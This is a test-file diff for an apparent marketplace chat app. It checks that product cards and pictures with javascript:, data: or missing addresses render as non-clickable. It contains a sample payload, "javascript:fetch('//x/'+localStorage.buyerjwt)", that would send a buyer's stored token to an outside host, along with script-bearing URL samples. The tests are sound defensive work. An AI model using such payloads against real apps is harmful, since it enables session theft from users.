@@ -205,6 +205,55 @@ describe('the message list', () => {
   });
 });
 
+describe('what a card or a picture cannot open', () => {
+  const card = (title: string, url?: unknown) => JSON.stringify({ type: 'Product', title, url, from: SELLER });
+
+  it('a card whose address is refused or missing is no control, and a tap on it opens nothing', async () => {
+    const { connection, device } = await openChat();
+    await act(async () =>
+      connection.emitMsgs(
+        fromSeller({ custom: card('脚本卡片', "javascript:fetch('//x/'+localStorage.buyerjwt)") }),
+        fromSeller({ custom: card('数据卡片', 'data:text/html,<script>1</script>') }),
+        fromSeller({ custom: card('空卡片') }),
+        fromSeller({ custom: card('数字卡片', 42) }),
+        fromSeller({ custom: card('微信卡片', 'weixin://dl/business') }),
+        fromSeller({ custom: card('相对卡片', '/m/products/2') }),
+      ),
+    );
+    await settle();
+    const before = navigationRef.getCurrentRoute()?.name;
+    for (const title of ['脚本卡片', '数据卡片', '空卡片', '数字卡片']) {
+      expect(screen.queryByRole('link', { name: title })).toBeNull();
+      fireEvent.press(screen.getByText(title));
+    }
+    await settle();
+    expect(navigationRef.getCurrentRoute()?.name).toBe(before);
+    expect(device.systemLinks.opened).toEqual([]);
+
+    // Another app's address goes to the system; a relative one is the marketplace's page.
+    fireEvent.press(screen.getByRole('link', { name: '微信卡片' }));
+    await settle();
+    expect(device.systemLinks.opened).toEqual(['weixin://dl/business']);
+    fireEvent.press(screen.getByRole('link', { name: '相对卡片' }));
+    await settle();
+    expect(navigationRef.getCurrentRoute()?.params).toEqual({ url: expect.stringMatching(/^https?:\/\/[^/]+\/m\/products\/2$/) });
+  });
+
+  it.each([
+    ['no addresses', {}],
+    ['empty addresses', { thumbUrl: '', previewUrl: '' }],
+    ['a script and local data', { thumbUrl: 'javascript:alert(1)', previewUrl: 'data:image/png;base64,AAAA' }],
+  ])('a picture with %s shows a placeholder, not an empty bubble', async (_, urls) => {
+    const { connection } = await openChat();
+    await act(async () =>
+      connection.emitMsgs(fromSeller({ text: '[图片]', custom: JSON.stringify({ type: 'Image', from: SELLER, ...urls }) })),
+    );
+    await settle();
+    expect(screen.getByLabelText('图片无法显示')).toBeTruthy();
+    expect(screen.queryByRole('button', { name: '查看图片' })).toBeNull();
+  });
+});
+
 describe('sending', () => {
   it('sends a text on the return key, blanks included, and empties the field; an empty field sends nothing', async () => {
     const { connection } = await openChat();
